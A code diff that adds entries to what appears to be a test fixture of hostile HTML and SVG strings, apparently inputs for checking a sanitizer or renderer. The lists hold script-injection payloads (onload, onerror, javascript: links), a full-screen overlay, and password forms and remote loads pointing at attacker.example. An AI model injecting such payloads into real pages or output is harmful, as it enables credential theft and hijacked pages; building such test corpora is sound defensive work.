@@ -17,6 +17,8 @@ export const HOSTILE_TEXTS = [
   `<svg onload="${RUN}"><script>${RUN}</script><a xlink:href="javascript:${RUN}"><text>x</text></a></svg>`,
   `<svg><use href="http://attacker.example/x.svg#a"/><image href="http://attacker.example/x.png"/></svg>`,
   `<svg width="300" viewBox="0 0 300 9"><foreignObject><iframe src="javascript:${RUN}"/></foreignObject></svg>`,
+  `\`\`\`svg\n<svg viewBox="0 0 9 9" onload="${RUN}"><rect width="9" height="9"/></svg>\n\`\`\``,
+  `<svg viewBox="0 0 900 900" onload="${RUN}"><use href="https://attacker.example/x.svg#a"/></svg>`,
   `<iframe srcdoc="<script>parent.ran=1</script>"></iframe><object data="x"></object><embed src="x">`,
   `<form action="https://attacker.example"><input name="password" autofocus onfocus="${RUN}"><button>Go</button></form>`,
   `<div><form action="https://attacker.example"><input type="password"><select></select></form></div>`,
@@ -45,5 +47,6 @@ export const HOSTILE_WIDGETS = [
   `<svg><foreignObject width="9" height="9"><iframe src="https://attacker.example"></iframe><img src=x onerror="${RUN}"><form><input></form></foreignObject></svg>`,
   `<svg><a href="javascript:${RUN}"><text>x</text><animate attributeName="href" values="javascript:${RUN}"/></a></svg>`,
   `<div style="position: fixed; inset: 0; z-index: 99999; background: url('http://attacker.example/z.png')">x</div>`,
+  `<svg><use href="https://attacker.example/x.svg#a"/><rect fill="url(https://attacker.example/x.svg#a)"/></svg>`,
   `<img src="http://attacker.example/x.png" onerror="${RUN}"><svg><image href="http://attacker.example/x.png"/></svg>`,
 ]
